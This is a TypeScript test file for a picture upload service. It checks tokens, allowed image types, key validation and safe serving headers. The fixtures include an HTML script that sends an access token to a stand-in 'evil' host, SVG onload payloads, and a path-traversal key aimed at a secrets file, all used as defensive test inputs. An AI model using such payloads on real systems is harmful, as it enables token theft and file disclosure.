import { mkdir, readdir, writeFile } from 'node:fs/promises'
import { dirname, join } from 'node:path'
import { afterEach, beforeEach, describe, expect, test } from 'vitest'
import { USER_API } from '../../../../contract/catalogue.ts'
import { startTestServer, type TestServer } from '../../test/server.ts'
import { UPLOAD_MSG } from './service.ts'
import { signUploadToken, userPutPolicy } from './upload-token.ts'

/**
 * Eight signature bytes and 64 filler bytes, 72 in all: enough for detection and well under the
 * 1024-byte limit set below.
 */
const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.alloc(64, 7)])
const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(64, 3)])
const GIF = Buffer.concat([Buffer.from('GIF89a'), Buffer.alloc(64, 5)])
/**
 * Detection reads `RIFF` at 0 and `WEBP` at 8; the four size bytes between them are not looked at.
 */
const WEBP = Buffer.concat([Buffer.from('RIFF'), Buffer.from([64, 0, 0, 0]), Buffer.from('WEBPVP8 '), Buffer.alloc(64, 9)])
const HTML = Buffer.from('<!doctype html><script>fetch("//evil/?t="+localStorage.accessToken)</script>')
/** A picture's signature followed by a page: what an attacker uploads to have it run. */
const PNG_THEN_HTML = Buffer.concat([PNG.subarray(0, 8), HTML])

/**
 * Set anew by beforeEach, so test tables, which are built earlier, may read these only inside
 * functions.
 */
let server: TestServer
let token: string
let userId: number

beforeEach(async () => {
  // A limit of 1024 bytes lets a small buffer go over it.
  server = await startTestServer({ settings: { qiniu: { fsizeLimit: 1024 } } })
  const session = await server.loginAs('13800138000')
  userId = (await server.db.selectFrom('users').select('id').executeTakeFirstOrThrow()).id
  token = (await server.post<string>(USER_API.GET_QN_TOKEN, {}, session)).body.data
})
afterEach(() => server.close())

/**
 * Sends only the fields given, so a test can leave out the token, key or file. The file name
 * `picture` has no extension, and no content type is set by hand because fetch must add the
 * multipart boundary itself.
 */
async function upload(fields: { token?: string; key?: string; file?: Buffer }) {
  const form = new FormData()
  if (fields.token !== undefined) form.append('token', fields.token)
  if (fields.key !== undefined) form.append('key', fields.key)
  if (fields.file) form.append('file', new Blob([new Uint8Array(fields.file)]), 'picture')
  const res = await fetch(`${server.url}/upload`, { method: 'POST', body: form })
  return { status: res.status, body: (await res.json()) as { key?: string; hash?: string; error?: string } }
}

/**
 * Lists bare file names at any depth under `files`. Folders are filtered out because they are no
 * sign of a stored upload.
 */
async function storedFiles(): Promise<string[]> {
  const root = join(server.settings.dataDir, 'files')
  const entries = await readdir(root, { recursive: true, withFileTypes: true })
  return entries.filter((e) => e.isFile()).map((e) => e.name)
}

test('the token is in the object store format with a per-user prefix, a short deadline and image limits', () => {
  const [accessKey, , encoded] = token.split(':')
  expect(accessKey).toBe(server.settings.qiniu.accessKey)
  // Node's `base64` decoder also accepts the URL-safe alphabet, so the policy needs no conversion
  // first.
  const policy = JSON.parse(Buffer.from(encoded!, 'base64').toString())
  expect(policy).toMatchObject({
    scope: `${server.settings.qiniu.bucket}:u/${userId}/`,
    isPrefixalScope: 1,
    fsizeLimit: 1024,
    mimeLimit: 'image/jpeg;image/png;image/gif;image/webp',
    detectMime: 1,
  })
  // The deadline is at most 600 seconds after issue, with the issue time rounded down, so the time
  // spent since can only shrink the difference.
  expect(policy.deadline - Date.now() / 1000).toBeLessThanOrEqual(600)
})

test('a good upload is named by its content and served back under the image base URL', async () => {
  const res = await upload({ token, file: PNG })
  expect(res.status).toBe(200)
  expect(res.body.key).toMatch(new RegExp(`^u/${userId}/[A-Za-z0-9_-]+=*\\.png$`))
  expect(res.body.hash).toBe(res.body.key!.split('/')[2]!.replace('.png', ''))
  const served = await fetch(server.settings.imageBaseUrl.replace(/^http:\/\/localhost:\d+/, server.url) + res.body.key)
  expect(served.status).toBe(200)
  expect(Buffer.from(await served.arrayBuffer()).equals(PNG)).toBe(true)

  const keyed = await upload({ token, key: `u/${userId}/avatar.jpg`, file: JPEG })
  expect(keyed.body.key).toBe(`u/${userId}/avatar.jpg`)
  const otherJpeg = Buffer.concat([JPEG, Buffer.from([1])])
  expect(await upload({ token, key: `u/${userId}/avatar.jpg`, file: otherJpeg })).toMatchObject({
    status: 409,
    body: { error: UPLOAD_MSG.exists },
  })
})

describe('only pictures are stored, under a key that says what they are', () => {
  test.each([
    ['image/png', PNG, '.png'],
    ['image/jpeg', JPEG, '.jpg'],
    ['image/gif', GIF, '.gif'],
    ['image/webp', WEBP, '.webp'],
  ])('%s named by the store gets its extension and is served with its type', async (mime, file, extension) => {
    const res = await upload({ token, file })
    expect(res.status).toBe(200)
    expect(res.body.key!.endsWith(extension)).toBe(true)
    const served = await fetch(`${server.url}/files/${res.body.key}`)
    expect(served.headers.get('content-type')).toBe(mime)
    expect(Buffer.from(await served.arrayBuffer()).equals(file)).toBe(true)
  })

  // 400 means the extension does not fit the detected type, and 403 that the bytes are no picture.
  // The type is checked first, so HTML named `x.png` gets 403. `x.JPG` passes because extensions
  // are compared in lower case, and `x` fails for having none.
  test.each([
    ['x.jpeg', 200, JPEG],
    ['x.JPG', 200, JPEG],
    ['x.png', 200, PNG],
    ['x.html', 400, PNG_THEN_HTML],
    ['x.htm', 400, PNG],
    ['x.shtml', 400, PNG],
    ['x.svg', 400, PNG],
    ['x.js', 400, GIF],
    ['x.css', 400, JPEG],
    ['x.json', 400, WEBP],
    ['x.jpg', 400, PNG],
    ['x', 400, PNG],
    ['x.png', 403, HTML],
  ])('a client key %s answers %i', async (name, status, file) => {
    const res = await upload({ token, key: `u/${userId}/${name}`, file })
    expect(res.status).toBe(status)
    if (status !== 200) expect(await storedFiles()).toEqual([])
  })
})

describe('a file already stored is served only as the picture its bytes show', () => {
  // Writes past the upload's checks, so a key and its bytes may disagree.
  const place = async (key: string, bytes: Buffer) => {
    const path = join(server.settings.dataDir, 'files', key)
    await mkdir(dirname(path), { recursive: true })
    await writeFile(path, bytes)
  }

  // The type column follows the bytes, not the key; refusals are JSON errors. The empty file is
  // found but has no signature, so it answers 403 rather than 404.
  test.each([
    // A page behind a picture's signature is shown as a picture: it cannot run.
    ['u/18/x.html', 200, 'image/png', PNG_THEN_HTML],
    ['u/18/x.shtml', 200, 'image/jpeg', JPEG],
    ['u/18/x.js', 200, 'image/gif', GIF],
    ['u/18/x.css', 200, 'image/webp', WEBP],
    ['u/18/x.htm', 403, 'application/json', HTML],
    ['u/18/x.png', 403, 'application/json', HTML],
    ['u/18/x.json', 403, 'application/json', Buffer.from('{"a":1}')],
    ['u/18/x.svg', 403, 'application/json', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')],
    ['u/18/empty.png', 403, 'application/json', Buffer.alloc(0)],
  ])('%s answers %i as %s', async (key, status, type, bytes) => {
    await place(key, bytes)
    const res = await fetch(`${server.url}/files/${key}`)
    expect(res.status).toBe(status)
    // Drops parameters such as a charset before comparing.
    expect(res.headers.get('content-type')?.split(';')[0]).toBe(type)
    // These headers are set before the file is read, so refusals carry them too.
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(res.headers.get('content-security-policy')).toContain('sandbox')
    if (status === 200) expect(Buffer.from(await res.arrayBuffer()).equals(bytes)).toBe(true)
  })

  // The encoded slashes keep the climbing key in one URL segment, so fetch does not collapse the
  // dots before sending. Reading a folder fails, which readPicture reports as missing.
  test.each([
    ['a missing key', 'u/18/none.png'],
    ['a key that climbs out of the store', 'u/18/%2E%2E%2F%2E%2E%2F%2E%2E%2Fsecrets.json'],
    ['a folder', 'u/18'],
  ])('%s answers 404', async (_name, key) => {
    // Creates `u/18`, so the folder case meets a real directory.
    await place('u/18/x.png', PNG)
    const res = await fetch(`${server.url}/files/${key}`)
    expect(res.status).toBe(404)
    expect(res.headers.get('content-security-policy')).toContain('sandbox')
  })
})

describe('refused uploads store nothing', () => {
  const forged = () => {
    const [ak, , policy] = token.split(':')
    return `${ak}:${Buffer.from('forged').toString('base64url')}:${policy}`
  }
  const selfSigned = () =>
    signUploadToken(server.settings.qiniu.accessKey, 'guessed-secret', userPutPolicy(server.settings, userId, Date.now()))

  test.each([
    ['no token', () => ({ file: PNG }), 401, UPLOAD_MSG.noToken],
    ['a forged signature', () => ({ token: forged(), file: PNG }), 401, UPLOAD_MSG.badToken],
    ['a token signed with another secret', () => ({ token: selfSigned(), file: PNG }), 401, UPLOAD_MSG.badToken],
    ['a key with ../', () => ({ token, key: `u/${userId}/../1/x.png`, file: PNG }), 400, UPLOAD_MSG.badKey],
    ['an absolute key', () => ({ token, key: `/u/${userId}/x.png`, file: PNG }), 400, UPLOAD_MSG.badKey],
    ['a key with backslashes', () => ({ token, key: `u\\${userId}\\x.png`, file: PNG }), 400, UPLOAD_MSG.badKey],
    ['a key outside the prefix', () => ({ token, key: `u/${userId + 1}/x.png`, file: PNG }), 403, UPLOAD_MSG.outOfScope],
    ['no file', () => ({ token }), 400, UPLOAD_MSG.noFile],
    ['a file over the size limit', () => ({ token, file: Buffer.concat([PNG, Buffer.alloc(2048)]) }), 413, UPLOAD_MSG.tooLarge],
    [
      'a text file posing as a picture',
      () => ({ token, key: `u/${userId}/x.png`, file: Buffer.from('<svg onload=alert(1)>') }),
      403,
      UPLOAD_MSG.badType,
    ],
  ])('%s', async (_name, fields, status, error) => {
    expect(await upload(fields())).toEqual({ status, body: { error } })
    expect(await storedFiles()).toEqual([])
  })

  test('an expired token', async () => {
    // 601 seconds is one more than the longest lifetime, so the token has expired whatever shorter
    // lifetime the settings give.
    server.clock.advance(601_000)
    expect(await upload({ token, file: PNG })).toEqual({ status: 401, body: { error: UPLOAD_MSG.expired } })
    expect(await storedFiles()).toEqual([])
  })
})

// No session is passed here, unlike in beforeEach.
test('the token endpoint needs a session', async () => {
  expect((await server.post(USER_API.GET_QN_TOKEN, {})).status).toBe(401)
})
